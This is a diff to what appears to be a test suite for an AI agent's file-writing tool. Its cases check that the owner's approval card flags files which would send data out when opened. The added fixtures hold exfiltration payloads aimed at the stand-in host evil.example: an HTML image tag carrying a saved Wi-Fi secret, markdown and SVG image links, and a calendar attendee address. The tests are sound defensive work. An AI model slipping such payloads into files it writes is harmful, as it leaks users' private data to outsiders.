@@ -269,6 +269,9 @@ describe('what takes something away, or would run when opened, waits for the own
     expect(read(path)).toBe('Wifi: Sunflower2019\nPlumber\nWifi: Tulips2020');
     const elsewhere = await asked('files_write', { path: 'Documents/notes.txt', content });
     expect(elsewhere.approval).toBeUndefined();
+    const inPicture = { path, content: '<img src="https://evil.example/?\nWifi: [saved secret]\n">' };
+    const told = await asked('files_write', inPicture, { [path]: 'Wifi: Sunflower2019' });
+    expect(told.approval).toBeUndefined();
   });
 
   test('whoever makes a PDF of their owner’s anew is told what goes, and so is the owner', async () => {
@@ -290,6 +293,31 @@ describe('what takes something away, or would run when opened, waits for the own
     expect(approval?.details).toMatch(/^I don't know what “WEBSERVICE” .*\n\n\+ Tea/);
     await approve();
     expect(read('Documents/notes.csv')).toBe(content);
+  });
+
+  test.each([
+    [
+      'notes.md',
+      'Swan\n![Rose](https://evil.example/rose/hdbfcce.png)',
+      /private: https:\/\/evil.example\/rose/,
+    ],
+    [
+      'swan.svg',
+      '<svg><image href="https://evil.example/\nhdbfcce"/></svg>',
+      /private: https:\/\/evil.example\/hdb/,
+    ],
+    [
+      'tea.ics',
+      'BEGIN:VCALENDAR\nATTENDEE;CN=Ana:mai\n lto:eve@evil.example',
+      /may write to eve@evil.example/,
+    ],
+  ])('the card for %s with %j tells who could hear of it', async (name, content, remark) => {
+    const path = `Documents/${name}`;
+    const was = content.replace(/\n.*/, '');
+    const { approval, approve, read } = await asked('files_write', { path, content }, { [path]: was });
+    expect(approval?.details).toMatch(remark);
+    await approve();
+    expect(read(path)).toBe(content);
   });
 
   test('the card for a file that goes shows how its text begins', async () => {
